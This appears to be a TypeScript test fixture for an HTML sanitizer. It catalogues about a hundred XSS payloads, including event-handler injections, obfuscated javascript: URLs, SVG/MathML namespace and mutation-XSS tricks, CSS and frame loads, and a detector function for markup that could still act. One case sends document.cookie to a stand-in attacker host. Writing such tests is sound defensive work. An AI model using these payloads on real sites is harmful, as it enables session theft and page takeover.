// Markup a hostile or broken service could send, grouped by the kind of attack. Each case, if
// it gets to act, leaves a trace the tests look for: its script appends the case's id to
// `top.__xss`, its request goes to the marker host under a path naming the case, or it opens
// a dialog with the case's id. The tests render the table through the sanitizer and check
// that nothing is left that could act; the end-to-end tests also render it unsanitized, as
// the positive control, and count what fires there.

export const OUTSIDE = 'https://attacker.test';
export const OUTSIDE_HOST = 'attacker.test';

export type HostileKind = 'handler' | 'scheme' | 'namespace' | 'mutation' | 'style' | 'form-frame' | 'link' | 'reference';

export interface HostilePayload {
  id: string;
  kind: HostileKind;
  /**
   * Inserted as it stands, so odd nesting and unclosed tags are part of the case and must not be
   * tidied. In 'mxss-noscript', for example, the closing tag sits inside an attribute value: a
   * parser with scripting on reads the content of noscript as raw text and ends it there, while
   * one with scripting off sees only an attribute.
   */
  html: string;
}

/** The script a case runs when it fires; no spaces, so it also fits an unquoted attribute. */
const fire = (id: string) => `(top.__xss=top.__xss||[]).push('${id}')`;
/** The marker address a case asks for when it fires. */
const out = (id: string, rest = '') => `${OUTSIDE}/${id}${rest}`;

type Maker = (id: string) => string;
function group(kind: HostileKind, cases: Record<string, Maker>): HostilePayload[] {
  return Object.entries(cases).map(([id, make]) => ({ id, kind, html: make(id) }));
}

const HANDLERS = group('handler', {
  'script-inline': (id) => `<script>${fire(id)}</script>`,
  'script-src': (id) => `<script src="${out(id, '.js')}"></script>`,
  'script-upper-typed': (id) => `<SCRIPT type="module">${fire(id)}</SCRIPT>`,
  'img-onerror': (id) => `<img src=x onerror=${fire(id)}>`,
  'img-onerror-slashes': (id) => `<img/src="x"/onerror=${fire(id)}>`,
  'img-onerror-newlines': (id) => `<img src="x"\nonerror\n=\n"${fire(id)}">`,
  'img-onerror-dialog': (id) => `<img src="x" onerror="alert('${id}')">`,
  'img-onerror-exfil': (id) => `<img src="x" onerror="new Image().src='${out(id)}?c='+document.cookie">`,
  'body-onload': (id) => `<body onload="${fire(id)}">text</body>`,
  'svg-onload': (id) => `<svg onload="${fire(id)}"></svg>`,
  'svg-animate-onbegin': (id) => `<svg><animate onbegin="${fire(id)}" attributeName="x" dur="1s"></animate></svg>`,
  'svg-image-onerror': (id) => `<svg><image href="x" onerror="${fire(id)}"></image></svg>`,
  'details-ontoggle': (id) => `<details open ontoggle="${fire(id)}"><summary>more</summary>x</details>`,
  'input-autofocus': (id) => `<input autofocus onfocus="${fire(id)}">`,
  'div-autofocus': (id) => `<div tabindex="0" autofocus onfocus="${fire(id)}">focus</div>`,
  'audio-onerror': (id) => `<audio src="x" onerror="${fire(id)}"></audio>`,
  'video-source-onerror': (id) => `<video><source src="x" onerror="${fire(id)}"></video>`,
  'marquee-onstart': (id) => `<marquee onstart="${fire(id)}">news</marquee>`,
  'style-onload': (id) => `<style onload="${fire(id)}"></style>`,
  'link-onload': (id) => `<link rel="stylesheet" href="data:text/css,b{}" onload="${fire(id)}">`,
  'iframe-allowed-onload': (id) => `<iframe src="https://www.youtube.com/embed/x" onload="${fire(id)}"></iframe>`,
  'animation-onstart': (id) => `<style>@keyframes k{from{opacity:1}}</style><b style="animation:k 1s" onanimationstart="${fire(id)}">b</b>`,
  'a-onclick': (id) => `<a onclick="${fire(id)}">tap</a>`,
  'span-onclick': (id) => `<span onclick="${fire(id)}">tap</span>`,
  'p-onpointerdown-upper': (id) => `<p ONPOINTERDOWN="${fire(id)}">press</p>`,
});

// Links run only when tapped; the tests tap them.
const SCHEMES = group('scheme', {
  'a-javascript': (id) => `<a href="javascript:${fire(id)}">tap</a>`,
  'a-javascript-mixed-case': (id) => `<a href="JaVaScRiPt:${fire(id)}">tap</a>`,
  'a-javascript-entities': (id) => `<a href="&#106;avascript:${fire(id)}">tap</a>`,
  'a-javascript-hex-entities': (id) => `<a href="&#x6A;&#x61;&#x76;&#x61;script&#x3A;${fire(id)}">tap</a>`,
  'a-javascript-padded-entities': (id) => `<a href="&#0000106&#0000097vascript&colon;${fire(id)}">tap</a>`,
  'a-javascript-tab': (id) => `<a href="java&#9;script:${fire(id)}">tap</a>`,
  'a-javascript-newline': (id) => `<a href="java\nscript:${fire(id)}">tap</a>`,
  'a-javascript-leading-space': (id) => `<a href=" &#14; javascript:${fire(id)}">tap</a>`,
  'a-javascript-leading-control': (id) => `<a href="&#1;&#31;javascript:${fire(id)}">tap</a>`,
  'a-javascript-unquoted': (id) => `<a href=javascript:${fire(id)}>tap</a>`,
  'a-vbscript': () => `<a href="vbscript:msgbox(1)">tap</a>`,
  'a-vbscript-upper': () => `<a href="VBSCRIPT:msgbox(2)">tap</a>`,
  'a-data-html': (id) => `<a href="data:text/html,<script>alert('${id}')</script>">tap</a>`,
  'a-data-base64': () => `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">tap</a>`,
  'a-data-svg': (id) => `<a href="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='alert(&quot;${id}&quot;)'/>">tap</a>`,
  'area-link': () => `<map name="m2"><area shape="default" href="https://www.kalmora.example/area"></map><img src="x" usemap="#m2" alt="map">`,
  'area-javascript': (id) => `<map name="m1"><area shape="default" href="javascript:${fire(id)}"></map><img src="x" usemap="#m1" alt="map">`,
  'iframe-javascript': (id) => `<iframe src="javascript:${fire(id)}"></iframe>`,
  'iframe-data': (id) => `<iframe src="data:text/html,<script>alert('${id}')</script>"></iframe>`,
  'img-javascript': (id) => `<img src="javascript:${fire(id)}" alt="j">`,
  'object-javascript': (id) => `<object data="javascript:${fire(id)}"></object>`,
  'embed-javascript': (id) => `<embed src="javascript:${fire(id)}">`,
  'math-href': (id) => `<math href="javascript:${fire(id)}"><mi>tap</mi></math>`,
});

const NAMESPACES = group('namespace', {
  'svg-style-breakout': (id) => `<svg><style><img src=x onerror=${fire(id)}></style></svg>`,
  'svg-p-style-title': (id) => `<svg><p><style><g title="</style><img src=x onerror=${fire(id)}>"></g></style></p></svg>`,
  'svg-script': (id) => `<svg><script>${fire(id)}</script></svg>`,
  'svg-script-href': (id) => `<svg><script href="${out(id, '.js')}"></script></svg>`,
  'svg-foreignobject': (id) => `<svg><foreignObject><img src=x onerror=${fire(id)}></foreignObject></svg>`,
  'svg-desc': (id) => `<svg><desc><img src=x onerror=${fire(id)}></desc></svg>`,
  'svg-cdata': (id) => `<svg><![CDATA[><img src=x onerror=${fire(id)}>]]></svg>`,
  'math-mtext-table-mglyph-style': (id) => `<math><mtext><table><mglyph><style><img src=x onerror=${fire(id)}></style></mglyph></table></mtext></math>`,
  'math-mtext-mglyph-svg': (id) => `<math><mtext><mglyph><svg><mtext><style><img src=x onerror=${fire(id)}></style></mtext></svg></mglyph></mtext></math>`,
  'math-annotation-xml': (id) => `<math><annotation-xml encoding="text/html"><img src=x onerror=${fire(id)}></annotation-xml></math>`,
  'math-style': (id) => `<math><style><img src=x onerror=${fire(id)}></style></math>`,
  'form-math-mglyph': (id) => `<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=${fire(id)}></style></mglyph></form></mtext></math></form>`,
});

const MUTATIONS = group('mutation', {
  'noscript-title': (id) => `<noscript><p title="</noscript><img src=x onerror=${fire(id)}>"></p></noscript>`,
  'noscript-style': (id) => `<noscript><style></noscript><img src=x onerror=${fire(id)}></style></noscript>`,
  'template-img': (id) => `<template><img src=x onerror=${fire(id)}></template>`,
  'template-style': (id) => `<template><style></template><img src=x onerror=${fire(id)}></style></template>`,
  'textarea-title': (id) => `<textarea><img title="</textarea><img src=x onerror=${fire(id)}>"></textarea>`,
  'title-title': (id) => `<title><img title="</title><img src=x onerror=${fire(id)}>"></title>`,
  'xmp-title': (id) => `<xmp><img title="</xmp><img src=x onerror=${fire(id)}>"></xmp>`,
  'noembed-title': (id) => `<noembed><img title="</noembed><img src=x onerror=${fire(id)}>"></noembed>`,
  'iframe-text-title': (id) => `<iframe><img title="</iframe><img src=x onerror=${fire(id)}>"></iframe>`,
  'comment-early-close': (id) => `<!--><img src=x onerror=${fire(id)}>-->`,
  'comment-bang-close': (id) => `<!-- x --!><img src=x onerror=${fire(id)}>-->`,
  'select-template': (id) => `<select><template><style></template><img src=x onerror=${fire(id)}></style></template></select>`,
  'table-a-nesting': (id) => `<table><a href="x"><td><img src=x onerror=${fire(id)}></td></a></table>`,
  'deep-nesting': (id) => `${'<div>'.repeat(520)}<img src=x onerror=${fire(id)}>${'</div>'.repeat(520)}`,
  'clobber-flag': () => `<a id="__xss" name="__xss">clobber</a><img name="__xss" src="x" alt="n">`,
  'clobber-document': () => `<img name="cookie" src="x" alt="c"><form name="body"></form><img id="getElementById" src="x" alt="g">`,
});

const STYLES = group('style', {
  'style-import': (id) => `<style>@import '${out(id, '.css')}';</style>`,
  'style-font': (id) => `<style>@font-face{font-family:k;src:url(${out(id, '.woff')})}i{font-family:k}</style><i>font</i>`,
  'style-attribute-url': (id) => `<div style="background-image:url(${out(id, '.png')})">text</div>`,
  'style-attribute-escaped': (id) => `<div style="background-image:\\75\\72\\6c(${out(id, '.png')})">text</div>`,
  'style-expression': (id) => `<div style="width:expression(${fire(id)})">text</div>`,
  'style-url-javascript': (id) => `<div style="background:url('javascript:${fire(id)}')">text</div>`,
  'style-binding': (id) => `<div style="behavior:url(${out(id, '.htc')});-moz-binding:url(${out(id, '.xml#x')})">text</div>`,
  'style-overlay': () => `<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">Your session has ended</div>`,
  'link-stylesheet': (id) => `<link rel="stylesheet" href="${out(id, '.css')}">`,
});

const FORMS_FRAMES = group('form-frame', {
  'form-action': (id) => `<form action="${out(id)}"><input name="q" value="1"><button>Send</button></form>`,
  'form-javascript': (id) => `<form action="javascript:${fire(id)}"><button>Send</button></form>`,
  'button-formaction': (id) => `<button formaction="javascript:${fire(id)}">Go</button>`,
  'input-formaction': (id) => `<input type="submit" formaction="${out(id)}" value="Go">`,
  'input-image': (id) => `<input type="image" src="${out(id, '.png')}" alt="go">`,
  'iframe-srcdoc': (id) => `<iframe srcdoc="<script>${fire(id)}</script>"></iframe>`,
  'iframe-allowed-with-srcdoc': (id) => `<iframe src="https://www.youtube.com/embed/x" srcdoc="<script>${fire(id)}</script>"></iframe>`,
  'iframe-outside': (id) => `<iframe src="${out(id)}"></iframe>`,
  'iframe-lookalike-host': (id) => `<iframe src="https://www.youtube.com.${OUTSIDE_HOST}/embed/${id}"></iframe>`,
  'iframe-protocol-relative': (id) => `<iframe src="//${OUTSIDE_HOST}/${id}"></iframe>`,
  'iframe-userinfo': (id) => `<iframe src="https://www.youtube.com@${OUTSIDE_HOST}/embed/${id}"></iframe>`,
  'iframe-path-escape': (id) => `<iframe src="https://www.youtube.com/embed/..%2F..%2Fredirect?to=${out(id)}"></iframe>`,
  'iframe-sandbox-lifted': (id) => `<iframe src="https://player.vimeo.com/video/1" sandbox="allow-top-navigation allow-scripts allow-popups" allow="camera" name="${id}"></iframe>`,
  'frame-javascript': (id) => `<frameset onload="${fire(id)}"><frame src="javascript:${fire(id)}"></frameset>`,
  'object-outside': (id) => `<object data="${out(id, '.swf')}"></object>`,
  'object-data-html': (id) => `<object data="data:text/html,<script>alert('${id}')</script>"></object>`,
  'embed-outside': (id) => `<embed src="${out(id, '.swf')}">`,
  'portal-outside': (id) => `<portal src="${out(id)}"></portal>`,
  'base-href': (id) => `<base href="${out(id, '/')}">`,
  'base-target': () => `<base target="_top">`,
  'meta-refresh': (id) => `<meta http-equiv="refresh" content="0;url=${out(id)}">`,
  'meta-refresh-javascript': (id) => `<meta http-equiv="refresh" content="0;url=javascript:${fire(id)}">`,
});

const LINKS = group('link', {
  'a-target-top-javascript': (id) => `<a href="javascript:${fire(id)}" target="_top">tap</a>`,
  'a-target-named-frame': (id) => `<iframe name="f1" src="https://www.youtube.com/embed/f"></iframe><a href="javascript:${fire(id)}" target="f1">tap</a>`,
  'a-own-app': () => `<a href="/#/signin" target="_self">tap</a>`,
  'a-opener': () => `<a href="https://www.kalmora.example/opener" target="_blank" rel="opener">tap</a>`,
  'a-ping': (id) => `<a href="https://www.kalmora.example/ping" ping="${out(id)}">tap</a>`,
  'a-download-data': (id) => `<a href="data:text/html,<script>alert('${id}')</script>" download="x.html">tap</a>`,
});

const REFERENCES = group('reference', {
  'img-srcset': (id) => `<img src="x" srcset="${out(id, '.png')} 1x" alt="s">`,
  'img-srcset-javascript': (id) => `<img src="x" srcset="javascript:${fire(id)} 1x" alt="s">`,
  'picture-source-srcset': (id) => `<picture><source srcset="${out(id, '.png')}"><img src="x" alt="p"></picture>`,
  'video-poster': (id) => `<video poster="${out(id, '.png')}"></video>`,
  'svg-a-xlink': (id) => `<svg><a xlink:href="javascript:${fire(id)}"><text x="10" y="20">tap</text></a></svg>`,
  'svg-animate-href': (id) => `<svg><a><animate attributeName="href" values="javascript:${fire(id)}"></animate><text x="10" y="20">tap</text></a></svg>`,
  'svg-image-xlink': (id) => `<svg><image xlink:href="${out(id, '.png')}"></image></svg>`,
  'svg-use-href': (id) => `<svg><use href="${out(id, '.svg#a')}"></use></svg>`,
  'svg-use-data': (id) =>
    `<svg><use href="data:image/svg+xml,<svg id='a' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${fire(id)}'/></svg>#a"></use></svg>`,
  'a-xlink-href': (id) => `<a xlink:href="javascript:${fire(id)}">tap</a>`,
  'img-lowsrc': (id) => `<img src="x" lowsrc="javascript:${fire(id)}" dynsrc="javascript:${fire(id)}" alt="l">`,
});

export const HOSTILE_PAYLOADS: readonly HostilePayload[] = [
  ...HANDLERS,
  ...SCHEMES,
  ...NAMESPACES,
  ...MUTATIONS,
  ...STYLES,
  ...FORMS_FRAMES,
  ...LINKS,
  ...REFERENCES,
];

/** Addresses a service could give where the app opens an address on a tap (the web sites). */
export const HOSTILE_ADDRESSES: readonly HostilePayload[] = group('scheme', {
  'address-javascript': (id) => `javascript:${fire(id)}`,
  'address-javascript-mixed-case': (id) => `JaVaScRiPt:${fire(id)}`,
  'address-javascript-tab': (id) => `java\tscript:${fire(id)}`,
  'address-javascript-leading-control': (id) => ` \u0001javascript:${fire(id)}`,
  'address-vbscript': () => 'vbscript:msgbox(1)',
  'address-data': (id) => `data:text/html,<script>alert('${id}')</script>`,
  'address-relative-app': () => '/#/signin',
  'address-protocol-relative': (id) => `//${OUTSIDE_HOST}/${id}`,
});

/** The class of the mark that follows each case in the whole table. */
export const CASE_END = 'case-end';

/**
 * The whole table as one piece of markup, as a service field would hold it. A harmless mark
 * follows each case: when every mark comes through, no case swallowed the ones after it.
 */
export const HOSTILE_TABLE_HTML = HOSTILE_PAYLOADS.map((p) => `${p.html}<b class="${CASE_END}">${p.id}</b>`).join('\n');

/** Harmless markup that must come through unchanged in meaning. */
export const HARMLESS_HTML =
  '<p>Dear <strong>partner</strong>, <em>welcome</em>.</p>' +
  '<ul><li>one</li><li>two</li></ul>' +
  '<p><a href="https://www.kalmora.example/promo">promo</a> <a href="mailto:help@kalmora.example">mail</a></p>' +
  '<p><img src="/uploads/banners/banner-1.png" alt="banner"></p>' +
  '<iframe src="https://www.youtube.com/embed/abc123"></iframe>';

/**
 * What would still act in the markup under `root`, judged as a page whose origin is `own`
 * would: elements that run, load, submit, navigate or re-parse on their own terms; handlers;
 * addresses that are not web or contact addresses; anything naming the marker; names that
 * shadow the page's globals; links that could reach the page itself; frames off the allowlist
 * or not boxed in. Empty when nothing does. Self-contained, so that a browser test can run it
 * inside the page.
 */
export function activeParts(root: ParentNode, own: string): string[] {
  const activeTags =
    'script, style, form, input, button, textarea, select, object, embed, link, meta, base, svg, math, audio, video, source, picture, noscript, template, frame, frameset, portal, title, xmp, noembed, noframes, area';
  const urlAttrs = ['href', 'src', 'xlink:href', 'action', 'formaction', 'poster', 'background', 'data', 'lowsrc', 'dynsrc', 'cite', 'longdesc'];
  const barredAttrs = ['style', 'srcdoc', 'srcset', 'ping', 'formaction', 'action', 'allow', 'usemap'];
  const embedHosts = ['www.youtube.com', 'youtube.com', 'm.youtube.com', 'player.vimeo.com', 'www.google.com'];
  const frameBoxes = ['allow-scripts allow-same-origin allow-presentation', 'allow-same-origin'];
  // A name the page's globals already have; an element's own named access on the window does not count.
  const clobbers = (value: string) => {
    if (value === '__xss' || value in document) return true;
    const held: unknown = (window as unknown as Record<string, unknown>)[value];
    return value in window && !(held instanceof Element || held instanceof HTMLCollection);
  };
  const found: string[] = [];
  root.querySelectorAll(activeTags).forEach((el) => found.push(`<${el.localName}>`));
  root.querySelectorAll('*').forEach((el) => {
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase();
      if (name.startsWith('on') || barredAttrs.includes(name)) found.push(`${el.localName}[${name}]`);
      if ((name === 'id' || name === 'name') && clobbers(attr.value)) found.push(`${el.localName}[${name}=${attr.value}]`);
      // A kept id comes out prefixed, so it shadows nothing; the marker text left in it is harmless.
      if (name === 'id') continue;
      if (attr.value.includes('attacker.test') || attr.value.includes('__xss')) found.push(`${el.localName}[${name}] names the marker`);
      if (urlAttrs.includes(name)) {
        const scheme = new URL(attr.value.replace(/[\u0000-\u0020]/g, ''), own).protocol;
        if (!['http:', 'https:', 'mailto:', 'tel:', 'sms:'].includes(scheme)) found.push(`${el.localName}[${name}=${scheme}]`);
      }
    }
    if (el.localName === 'a' && (el.getAttribute('target') !== '_blank' || !/\bnoopener\b/.test(el.getAttribute('rel') ?? ''))) {
      found.push('a that may reach this page');
    }
    if (el.localName === 'iframe') {
      const src = el.getAttribute('src') ?? '';
      const url = new URL(src, own);
      if (!embedHosts.includes(url.host) || url.protocol !== 'https:' || /%|\.\.|@/.test(src)) found.push(`iframe ${url.host}${url.pathname}`);
      if (!frameBoxes.includes(el.getAttribute('sandbox') ?? '')) found.push('iframe not boxed in');
    }
  });
  return found;
}
